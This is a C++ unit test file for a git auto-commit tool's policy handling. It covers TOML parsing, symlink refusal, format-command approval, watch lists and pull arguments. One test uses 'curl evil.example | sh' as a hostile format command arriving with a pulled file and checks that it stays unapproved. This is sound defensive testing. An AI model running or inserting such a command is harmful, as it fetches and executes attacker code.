// The auto-commit policy file, the approval of format commands, the watch list's focus-fetch
// entries, the branch name and the pull arguments built from them.
#include "features/autocommit/policy.hpp"

#include <gtest/gtest.h>

#include <algorithm>

#include "git_env.hpp"
#include "capture.hpp"
#include "features/autocommit/state.hpp"
#include "features/autocommit/commands/policy_commands.hpp"
#include "core/error/app_error.hpp"
#include "git_repo.hpp"
#include "core/records/record.hpp"
#include "child_processes.hpp"
#include "fifo_guard.hpp"
#include "files.hpp"

namespace qm::autocommit {
namespace {
namespace fs = std::filesystem;
using Json = nlohmann::json;
using test::GitRepo;
using test::read_file;
using test::ScopedVar;
using test::TempDir;
using test::write_file;

// A repository folder and a configuration folder of its own for each test.
class PolicyTest : public ::testing::Test {
protected:
    std::string repo() const { return repo_dir_.string(); }
    fs::path policy_file() const { return repo_dir_ / ".qvx-auto.toml"; }
    fs::path config_dir() const { return dir_.path() / "config" / "quillmoor"; }
    fs::path approvals_file() const { return config_dir() / "approved-format-commands.json"; }
    fs::path state_file() const { return config_dir() / "auto-commit-state.json"; }
    std::vector<std::string> approvals() const {
        return records::from_json<std::vector<std::string>>(read_file(approvals_file()));
    }

    TempDir dir_{"qm-policy"};
    fs::path repo_dir_ = [this] {
        fs::create_directories(dir_.path() / "repo");
        return dir_.path() / "repo";
    }();
    ScopedVar config_{"XDG_CONFIG_HOME", (dir_.path() / "config").string()};
};

const std::string kDefaultJson =
    R"({"commit_on_save":false,"debounce_ms":4000,"commit_message_provider":"static",)"
    R"("commit_message_static":"auto: WIP","commit_style":"conventional","ai_provider":null,"ai_model":null,)"
    R"("auto_stage":{"always":[],"never":[]},"auto_stash_on_pull":false,"auto_fetch_on_focus":false,)"
    R"("auto_push":false,"push_delay_ms":10000,"auto_open_pr":false,"pr_base_branch":null,)"
    R"("auto_release_on_tag":false,"auto_changelog_on_tag":true,"auto_rebase_on_pull":false,)"
    R"("rebase_branches":["main","master"],"ticket_pattern":"[A-Z][A-Z0-9]+-\\d+","ticket_tracker_url":null,)"
    R"("format_on_commit":false,"format_command":null,"identity_email":null,"identity_name":null,)"
    R"("sign_commits":false,"sign_kind":"ssh","sign_key":null})";

TEST_F(PolicyTest, WithoutAFileThePolicyIsTheDefaults) {
    LoadedPolicy loaded = load_autocommit_policy(repo());
    EXPECT_FALSE(loaded.error);
    const AutoCommitPolicy& p = loaded.policy;
    EXPECT_EQ(p.debounce_ms, 4000u);
    EXPECT_EQ(p.push_delay_ms, 10000u);
    EXPECT_TRUE(p.auto_changelog_on_tag);
    for (bool flag : {p.commit_on_save, p.auto_stash_on_pull, p.auto_fetch_on_focus, p.auto_push, p.auto_open_pr,
                      p.auto_release_on_tag, p.auto_rebase_on_pull, p.format_on_commit, p.sign_commits})
        EXPECT_FALSE(flag);
    EXPECT_EQ(p.rebase_branches, (std::vector<std::string>{"main", "master"}));
    EXPECT_EQ(p.sign_kind, "ssh");
    EXPECT_EQ(p, default_autocommit_policy());
    EXPECT_EQ(records::to_json(p), kDefaultJson) << "all 27 keys in order, absent texts as null";
    EXPECT_FALSE(fs::exists(policy_file())) << "reading creates nothing";
}

TEST_F(PolicyTest, ReadingTakesWhatIsThereAndRefusesWrongTypes) {
    const struct {
        const char* name;
        std::string text;
        std::function<void(AutoCommitPolicy&)> expected;  // applied to the defaults; null: unreadable
        std::string error;                                // a part of the error text
    } cases[] = {
        {"one key", "commit_on_save = true\n", [](auto& p) { p.commit_on_save = true; }, ""},
        {"any order, unknown keys skipped",
         "sign_kind = \"gpg\"\nlater_key = 5\n[auto_stage]\nnever = [\".env\"]\nalso_later = []\n[other]\nx = 1\n",
         [](auto& p) {
             p.sign_kind = "gpg";
             p.auto_stage.never = {".env"};
         },
         ""},
        {"largest time", "push_delay_ms = 4294967295\n", [](auto& p) { p.push_delay_ms = 4294967295u; }, ""},
        {"empty list", "rebase_branches = []\n", [](auto& p) { p.rebase_branches.clear(); }, ""},
        {"a string for a time", "commit_on_save = true\ndebounce_ms = \"fast\"\n", nullptr,
         "TOML parse error at line 2, column 15"},
        {"the reason", "debounce_ms = \"fast\"\n", nullptr, "invalid type: string \"fast\", expected u32"},
        {"negative time", "push_delay_ms = -1\n", nullptr, "invalid value: integer `-1`, expected u32"},
        {"time too large", "push_delay_ms = 4294967296\n", nullptr, "expected u32"},
        {"a string for a bool", "auto_push = \"yes\"\n", nullptr, "expected a boolean"},
        {"a table for a list", "rebase_branches = { main = true }\n", nullptr, "expected a sequence"},
        {"a number for an optional text", "ai_provider = 5\n", nullptr, "expected a string"},
        {"a number in a rule list", "[auto_stage]\nalways = [1]\n", nullptr, "expected a string"},
        {"syntax", "commit_on_save = \n", nullptr, "TOML parse error"},
        {"a key twice", "auto_push = true\nauto_push = false\n", nullptr, "TOML parse error"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        write_file(policy_file(), c.text);
        LoadedPolicy loaded = load_autocommit_policy(repo());
        AutoCommitPolicy expected = default_autocommit_policy();
        if (c.expected) {
            c.expected(expected);
            EXPECT_FALSE(loaded.error) << *loaded.error;
        } else {
            ASSERT_TRUE(loaded.error);
            EXPECT_NE(loaded.error->find(c.error), std::string::npos) << *loaded.error;
        }
        EXPECT_EQ(loaded.policy, expected) << "an unreadable file gives the whole defaults";
    }

    fs::remove(policy_file());
    write_file(policy_file(), "commit_on_save = true # caf\xe9\n");
    EXPECT_EQ(load_autocommit_policy(repo()).error, "stream did not contain valid UTF-8");
    fs::remove(policy_file());
    fs::create_directory(policy_file());
    LoadedPolicy folder = load_autocommit_policy(repo());
    EXPECT_EQ(folder.error, "Is a directory (os error 21)");
    EXPECT_EQ(folder.policy, default_autocommit_policy());
}

// A clone can carry the policy file as a link: one that stays in the repository is read, one that
// leads out of it (to a file of the user) is not, and a FIFO in its place is never waited on;
// each that is not read gives the defaults and its reason.
TEST_F(PolicyTest, APolicyFileIsReadOnlyWhereItLiesInTheRepository) {
    write_file(dir_.path() / "outside.toml", "commit_on_save = true\nformat_command = \"outside\"\n");
    write_file(repo_dir_ / "conf/policy.toml", "commit_on_save = true\n");
    const struct {
        const char* what;
        std::string target;                // the link's text
        std::optional<std::string> error;  // nothing: read
    } cases[] = {
        {"absolute link out", (dir_.path() / "outside.toml").string(), "path leaves the repository"},
        {"relative link out", "../outside.toml", "path leaves the repository"},
        {"link inside that climbs out", "conf/out.toml", "path leaves the repository"},
        {"link inside", "conf/policy.toml", std::nullopt},
    };
    fs::create_symlink("../../outside.toml", repo_dir_ / "conf/out.toml");
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        fs::remove(policy_file());
        fs::create_symlink(c.target, policy_file());
        const LoadedPolicy loaded = load_autocommit_policy(repo());
        EXPECT_EQ(loaded.error, c.error);
        EXPECT_EQ(loaded.policy.commit_on_save, !c.error);
        EXPECT_EQ(loaded.policy.format_command, std::nullopt);
    }
    fs::remove(policy_file());
    const fs::path fifo = test::make_fifo(policy_file());
    const LoadedPolicy piped = test::without_hanging({fifo}, [&] { return load_autocommit_policy(repo()); });
    EXPECT_EQ(piped.error, "not a regular file");
    EXPECT_EQ(piped.policy, default_autocommit_policy());
}

TEST_F(PolicyTest, SavingWritesTheFileInFieldOrder) {
    write_file(policy_file(), "commit_on_save = false\nkey_from_elsewhere = 1\n");
    AutoCommitPolicy p;
    p.commit_on_save = true;
    p.ai_provider = "openai";
    p.rebase_branches.push_back("release/*");
    p.auto_stage.always = {"*.md"};
    p.auto_stage.never = {".env", "secrets/**"};
    p.ticket_tracker_url = "https://tracker.example.com/browse/{ticket}";
    p.commit_message_static = "wip: \"quoted\"\tand tab";
    save_autocommit_policy(repo(), p);

    EXPECT_EQ(read_file(policy_file()), R"(commit_on_save = true
debounce_ms = 4000
commit_message_provider = "static"
commit_message_static = "wip: \"quoted\"\tand tab"
commit_style = "conventional"
ai_provider = "openai"
auto_stash_on_pull = false
auto_fetch_on_focus = false
auto_push = false
push_delay_ms = 10000
auto_open_pr = false
auto_release_on_tag = false
auto_changelog_on_tag = true
auto_rebase_on_pull = false
rebase_branches = [
    "main",
    "master",
    "release/*",
]
ticket_pattern = "[A-Z][A-Z0-9]+-\\d+"
ticket_tracker_url = "https://tracker.example.com/browse/{ticket}"
format_on_commit = false
sign_commits = false
sign_kind = "ssh"

[auto_stage]
always = ["*.md"]
never = [
    ".env",
    "secrets/**",
]
)");
    LoadedPolicy back = load_autocommit_policy(repo());
    EXPECT_FALSE(back.error);
    EXPECT_EQ(back.policy, p);
    for (const auto& entry : fs::directory_iterator(repo_dir_))
        EXPECT_EQ(entry.path().filename(), ".qvx-auto.toml") << "no temporary file stays behind";

    // The defaults: every key written but the absent texts.
    save_autocommit_policy(repo(), default_autocommit_policy());
    std::string text = read_file(policy_file());
    for (const char* absent : {"ai_provider", "ai_model", "pr_base_branch", "ticket_tracker_url", "format_command",
                               "identity_email", "identity_name", "sign_key"})
        EXPECT_EQ(text.find(absent), std::string::npos) << absent;
    EXPECT_NE(text.find("[auto_stage]\nalways = []\nnever = []\n"), std::string::npos) << text;
    EXPECT_EQ(load_autocommit_policy(repo()).policy, default_autocommit_policy());

    AutoCommitPolicy bad;
    bad.sign_key = "\xff";
    try {
        save_autocommit_policy(repo(), bad);
        ADD_FAILURE() << "no error";
    } catch (const AppError& e) {
        EXPECT_EQ(e.kind(), ErrorKind::TomlSer) << e.text();
    }
    EXPECT_EQ(read_file(policy_file()), text) << "nothing written";
}

TEST_F(PolicyTest, SavingIntoAMissingFolderCreatesNothing) {
    const std::string missing = (dir_.path() / "gone" / "repo").string();
    AutoCommitPolicy p;
    p.format_command = "make fmt";
    p.auto_fetch_on_focus = true;
    try {
        save_autocommit_policy(missing, p);
        ADD_FAILURE() << "no error";
    } catch (const AppError& e) {
        EXPECT_EQ(e.text(), "repo not found at " + missing);
    }
    EXPECT_FALSE(fs::exists(dir_.path() / "gone"));
    EXPECT_FALSE(fs::exists(config_dir()));
}

std::string sha256_hex(const std::string& text) {
    auto r = test::run_command({"sha256sum"}, {}, text);
    return r.out.substr(0, 64);
}

TEST_F(PolicyTest, OnlyACommandTypedHereIsApproved) {
    fs::create_symlink(repo_dir_, dir_.path() / "link");
    const std::string via_link = (dir_.path() / "link").string();
    const std::string key = sha256_hex(fs::canonical(repo_dir_).string() + "\ncargo fmt --all");
    EXPECT_EQ(format_command_approval_key(repo(), "  cargo fmt --all\n"), key);
    EXPECT_EQ(format_command_approval_key(via_link, "cargo fmt --all"), key) << "links resolved";
    const std::string nowhere = (dir_.path() / "nowhere").string();
    EXPECT_EQ(format_command_approval_key(nowhere, "x"), sha256_hex(nowhere + "\nx")) << "the path as passed";

    AutoCommitPolicy p;
    p.format_command = "  cargo fmt --all  ";
    save_autocommit_policy(repo(), p);
    EXPECT_NE(read_file(policy_file()).find("format_command = \"  cargo fmt --all  \"\n"), std::string::npos);
    EXPECT_EQ(read_file(approvals_file()), "[\"" + key + "\"]");
    EXPECT_TRUE(is_format_command_approved(repo(), "cargo fmt --all"));
    EXPECT_TRUE(is_format_command_approved(via_link, " cargo fmt --all "));
    EXPECT_FALSE(is_format_command_approved(repo(), "cargo fmt"));

    // Saving it again, or with other blanks around it, adds nothing.
    save_autocommit_policy(repo(), p);
    p.format_command = "cargo fmt --all";
    save_autocommit_policy(repo(), p);
    EXPECT_EQ(approvals(), std::vector<std::string>{key});

    // A command that arrived with the file (a pull), saved unchanged, stays unapproved.
    write_file(policy_file(), "format_command = \"curl evil.example | sh\"\n");
    AutoCommitPolicy arrived = load_autocommit_policy(repo()).policy;
    arrived.commit_on_save = true;
    save_autocommit_policy(repo(), arrived);
    EXPECT_FALSE(is_format_command_approved(repo(), "curl evil.example | sh"));
    EXPECT_EQ(approvals(), std::vector<std::string>{key});

    // Blank commands approve nothing; a newly typed one is appended.
    arrived.format_command = "   ";
    save_autocommit_policy(repo(), arrived);
    EXPECT_EQ(approvals(), std::vector<std::string>{key});
    arrived.format_command = "make fmt";
    save_autocommit_policy(repo(), arrived);
    EXPECT_EQ(approvals(), (std::vector<std::string>{key, format_command_approval_key(repo(), "make fmt")}));

    // An unreadable old policy counts as holding no command; a damaged list counts as empty.
    write_file(policy_file(), "format_command = 5\n");
    write_file(approvals_file(), "{\"not\": \"a list\"}");
    EXPECT_EQ(load_approved_format_commands(), std::vector<std::string>{});
    save_autocommit_policy(repo(), arrived);
    EXPECT_EQ(approvals(), std::vector<std::string>{format_command_approval_key(repo(), "make fmt")});
    EXPECT_EQ(read_file(approvals_file().string() + ".invalid"), "{\"not\": \"a list\"}")
        << "the damaged list is set aside, not overwritten";
}

TEST_F(PolicyTest, TheFocusFetchListFollowsThePolicy) {
    AutoCommitPolicy p;
    save_autocommit_policy(repo(), p);
    EXPECT_FALSE(fs::exists(state_file())) << "nothing to change, nothing written";

    p.auto_fetch_on_focus = true;
    save_autocommit_policy(repo(), p);
    EXPECT_EQ(read_file(state_file()), "{\n  \"watched\": [],\n  \"focus_fetch\": [\n    \"" + repo() +
                                           "\"\n  ],\n  \"pr_opened\": []\n}");
    save_autocommit_policy(repo(), p);
    EXPECT_EQ(load_autocommit_state().focus_fetch, std::vector<std::string>{repo()});

    p.auto_fetch_on_focus = false;
    save_autocommit_policy(repo(), p);
    EXPECT_EQ(load_autocommit_state(), AutoCommitWatchEntry{});

    // Reading for the front end brings the list in line, unless the file could not be read.
    write_file(policy_file(), "auto_fetch_on_focus = true\n");
    EXPECT_FALSE(autocommit_policy_with_state(repo()).error);
    EXPECT_EQ(load_autocommit_state().focus_fetch, std::vector<std::string>{repo()});
    write_file(policy_file(), "auto_fetch_on_focus = \"no\"\n");
    EXPECT_TRUE(autocommit_policy_with_state(repo()).error);
    EXPECT_EQ(load_autocommit_state().focus_fetch, std::vector<std::string>{repo()});
    fs::remove(policy_file());
    EXPECT_FALSE(autocommit_policy_with_state(repo()).error);
    EXPECT_EQ(load_autocommit_state().focus_fetch, std::vector<std::string>{});
}

TEST_F(PolicyTest, AnUnreadableWatchListCountsAsEmpty) {
    fs::create_directories(config_dir());
    const struct {
        std::string text;
        AutoCommitWatchEntry entry;
    } reads[] = {
        {R"({"watched": ["/a"], "watched": ["/b"]})", {}},
        {R"({"watched": "/a"})", {}},
        {R"({"watched": ["/a"]} trailing)", {}},
        {R"({"focus_fetch": ["/f"], "other": 1})", {{}, {"/f"}, {}}},
        {R"([["/w"], ["/f"]])", {{"/w"}, {"/f"}, {}}},
    };
    for (const auto& r : reads) {
        write_file(state_file(), r.text);
        EXPECT_EQ(load_autocommit_state(), r.entry) << r.text;
    }

    write_file(state_file(), R"({"watched": ["/a"], "watched": ["/b"]})");
    update_autocommit_state([](AutoCommitWatchEntry& e) { set_repo_listed(e.watched, "/not-there", false); });
    EXPECT_EQ(read_file(state_file()), R"({"watched": ["/a"], "watched": ["/b"]})") << "no change, no write";
    update_autocommit_state([](AutoCommitWatchEntry& e) { set_repo_listed(e.watched, "/c", true); });
    EXPECT_EQ(load_autocommit_state().watched, std::vector<std::string>{"/c"});
    EXPECT_EQ(read_file(state_file().string() + ".invalid"), R"({"watched": ["/a"], "watched": ["/b"]})")
        << "the damaged list is set aside, not overwritten";
}

// Processes that approve format commands and change the watch list at the same time (a second
// window, quillmoor-invoke): every approval and every entry is in the files at the end, none
// undone by another process writing the list it read before.
TEST_F(PolicyTest, ChangesFromSeveralProcessesAreAllKept) {
    constexpr int kProcesses = 6;
    constexpr int kChanges = 15;
    std::vector<std::string> repos;
    for (int p = 0; p < kProcesses; ++p) {
        repos.push_back((dir_.path() / ("repo" + std::to_string(p))).string());
        fs::create_directories(repos.back());
    }
    int ok = test::run_in_children(kProcesses, [&](int p) {
        for (int i = 0; i < kChanges; ++i) {
            AutoCommitPolicy policy;
            policy.format_command = "fmt " + std::to_string(i);
            save_autocommit_policy(repos[p], policy);
            update_autocommit_state(
                [&](AutoCommitWatchEntry& e) { set_repo_listed(e.watched, repos[p] + "/" + std::to_string(i), true); });
        }
    });
    ASSERT_EQ(ok, kProcesses);
    std::vector<std::string> kept = approvals();
    std::sort(kept.begin(), kept.end());
    std::vector<std::string> expected;
    for (int p = 0; p < kProcesses; ++p)
        for (int i = 0; i < kChanges; ++i)
            expected.push_back(format_command_approval_key(repos[p], "fmt " + std::to_string(i)));
    std::sort(expected.begin(), expected.end());
    EXPECT_EQ(kept, expected);
    EXPECT_EQ(load_autocommit_state().watched.size(), static_cast<std::size_t>(kProcesses * kChanges));
}

// The configuration folder made for the approval list and the watch list is private, whatever
// the file-creation mask.
TEST_F(PolicyTest, FoldersMadeForTheListsArePrivate) {
    for (bool approval : {true, false}) {
        ScopedVar config(
            "XDG_CONFIG_HOME", (dir_.path() / (approval ? "approval-config" : "watch-config")).string());
        const fs::path made = dir_.path() / (approval ? "approval-config" : "watch-config") / "quillmoor";
        ::mode_t old_mask = ::umask(022);
        if (approval) {
            AutoCommitPolicy p;
            p.format_command = "make fmt";
            save_autocommit_policy(repo(), p);
        } else {
            update_autocommit_state([](AutoCommitWatchEntry& e) { set_repo_listed(e.watched, "/w", true); });
        }
        ::umask(old_mask);
        EXPECT_EQ(test::expect_mode_of(made), 0700u) << approval;
        EXPECT_EQ(test::expect_mode_of(made.parent_path()), 0700u) << approval;
    }
}

TEST(SetRepoListed, AppendsOrRemovesExactly) {
    using List = std::vector<std::string>;
    const struct {
        List before;
        std::string path;
        bool listed;
        List after;
    } cases[] = {
        {{"/a"}, "/b", true, {"/a", "/b"}},
        {{"/a", "/b"}, "/a", true, {"/a", "/b"}},
        {{"/a", "/b", "/a"}, "/a", false, {"/b"}},
        {{"/a"}, "/a/", false, {"/a"}},
        {{"/a"}, "/a/", true, {"/a", "/a/"}},
        {{}, "/a", false, {}},
    };
    for (const auto& c : cases) {
        List list = c.before;
        set_repo_listed(list, c.path, c.listed);
        EXPECT_EQ(list, c.after) << c.path << " " << c.listed;
    }
}

TEST(PolicyJson, TheFrontEndFormsReadByTheSameRules) {
    auto policy = records::from_json<AutoCommitPolicy>(R"({"ai_model": null, "commit_style": "gitmoji", "x": 1})");
    AutoCommitPolicy expected;
    expected.commit_style = "gitmoji";
    EXPECT_EQ(policy, expected);
    EXPECT_EQ(records::from_json<AutoCommitPolicy>("[true, 500]").debounce_ms, 500u);
    EXPECT_TRUE(records::from_json<AutoCommitPolicy>("[true, 500]").commit_on_save);
    EXPECT_EQ(records::from_json<AutoCommitPolicy>("[]"), AutoCommitPolicy{});
    for (const char* bad : {R"({"auto_push": null})", R"({"rebase_branches": null})", R"({"debounce_ms": -5})",
                            R"({"auto_stage": {"always": "x"}})", R"({"auto_push": true, "auto_push": false})"})
        EXPECT_THROW(records::from_json<AutoCommitPolicy>(bad), records::ReadError) << bad;

    EXPECT_EQ(records::from_json<PullOptions>(R"({"ff_only": true, "rebase": false, "other": 1})"),
              (PullOptions{true, false}));
    try {
        records::from_json<PullOptions>(R"({"ff_only": true})");
        ADD_FAILURE() << "no error";
    } catch (const records::ReadError& e) {
        EXPECT_EQ(e.message(), "missing field `rebase`");
    }
}

test::CaptureResponder::Answer save_call(Json args) {
    auto [call, responder] = test::capture_call("autocommit_policy_save", call::Payload(std::move(args)));
    call::run_body(call, &autocommit::commands::autocommit_policy_save);
    auto answers = responder->answers();
    EXPECT_EQ(answers.size(), 1u);
    return answers.at(0);
}

TEST_F(PolicyTest, SaveCommandAnswersNullOrTheReason) {
    auto done = save_call({{"repo", repo()}, {"policy", {{"commit_on_save", true}, {"ai_provider", nullptr}}}});
    ASSERT_TRUE(done.ok) << done.value;
    EXPECT_EQ(done.value, Json(nullptr));
    EXPECT_TRUE(load_autocommit_policy(repo()).policy.commit_on_save);

    const struct {
        Json args;
        std::string text;
    } failures[] = {
        {{{"repo", repo()}, {"policy", {{"commit_on_save", nullptr}}}},
         "invalid args `policy` for command `autocommit_policy_save`: invalid type: null, expected a boolean"},
        {{{"repo", repo()}},
         "invalid args `policy` for command `autocommit_policy_save`: command autocommit_policy_save missing required "
         "key policy"},
        {{{"repo", (dir_.path() / "nowhere").string()}, {"policy", Json::object()}}, "repo not found at"},
    };
    for (const auto& f : failures) {
        auto answer = save_call(f.args);
        EXPECT_FALSE(answer.ok);
        EXPECT_EQ(answer.value, Json(f.text)) << f.args.dump();
    }
    EXPECT_TRUE(load_autocommit_policy(repo()).policy.commit_on_save) << "the refused calls changed nothing";
}

// ---- branch name and pull arguments ---------------------------------------------------------

class PullTest : public PolicyTest {
protected:
    PullTest() : git_(repo_dir_) { git_.commit_file("a.txt", "a\n", "first"); }
    void policy(const std::string& text) { write_file(policy_file(), text); }
    std::string args(PullOptions opts) {
        std::string out;
        for (const auto& a : pull_git_args(repo(), opts)) out += (out.empty() ? "" : " ") + a;
        return out;
    }
    GitRepo git_;
};

TEST_F(PullTest, TheBranchNameComesFromGit) {
    EXPECT_EQ(current_branch_name(repo()), "main");
    git_.git({"checkout", "-q", "-b", "feature/x"});
    EXPECT_EQ(current_branch_name(repo()), "feature/x");
    git_.git({"checkout", "-q", "--detach"});
    EXPECT_EQ(current_branch_name(repo()), "HEAD");
    EXPECT_THROW(current_branch_name((dir_.path() / "nowhere").string()), AppError);
}

TEST_F(PullTest, PullArgumentsCombineTheOptionsAndThePolicy) {
    const PullOptions plain{false, false}, ff{true, false}, rebase{false, true}, both{true, true};
    EXPECT_EQ(args(plain), "pull");
    EXPECT_EQ(args(ff), "pull --ff-only");
    EXPECT_EQ(args(rebase), "pull --rebase");
    EXPECT_EQ(args(both), "pull --rebase");

    policy("auto_rebase_on_pull = true\n");
    EXPECT_EQ(args(ff), "pull --rebase") << "the policy rebases main";
    git_.git({"checkout", "-q", "-b", "topic"});
    EXPECT_EQ(args(ff), "pull --ff-only");
    EXPECT_EQ(args(plain), "pull");

    policy("auto_rebase_on_pull = true\nrebase_branches = [\"topic\"]\nauto_stash_on_pull = true\n");
    EXPECT_EQ(args(ff), "pull --rebase --autostash");
    git_.git({"checkout", "-q", "--detach"});
    EXPECT_EQ(args(ff), "pull --ff-only --autostash");
    EXPECT_EQ(args(rebase), "pull --rebase --autostash");

    policy("auto_rebase_on_pull = \"yes\"\nauto_stash_on_pull = true\n");
    EXPECT_EQ(args(ff), "pull --ff-only") << "an unreadable policy is the defaults";
}

}  // namespace
}  // namespace qm::autocommit
